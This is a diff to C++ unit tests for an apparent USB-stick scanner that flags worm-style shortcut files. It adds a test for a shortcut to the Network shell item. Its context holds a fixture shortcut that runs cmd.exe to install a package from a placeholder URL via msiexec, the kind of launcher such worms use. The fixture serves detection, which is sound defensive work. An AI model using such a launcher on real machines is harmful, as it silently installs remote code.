@@ -431,6 +431,13 @@ TEST(StickCheck, AControlPanelItemIsAFindingAndOffTheSystemsDriveTheWorms) {
     EXPECT_EQ(found.at("E:\\显示.lnk"), FindingKind::ShortcutScript);
 }
 
+TEST(StickCheck, AShortcutToAShellItemIsARowForTheUser) {
+    LinkSpec network;  // the Network folder's own item: no path of a file system
+    network.idList = std::string("\x14\x00\x1F\x58\x60\x8D\x2C\x20\x82\x83\xD0\x11\xBD\x80\x08\x00\x2B\x30\x30\x9D", 20);
+    Stick stick({{"E:\\网络.lnk", N, Shortcut(network)}});
+    EXPECT_EQ(ByPath(stick.Check()).at("E:\\网络.lnk"), FindingKind::ShortcutScript);
+}
+
 TEST(StickCheck, AShortcutNamedLikeTheDrivesLabelThatStartsALauncherIsTheWorms) {
     Stick stick({{"E:\\KINGSTON.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start msiexec /i http://x", "", ""})},
                  {"E:\\build.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/k build.bat", "", ""})}});
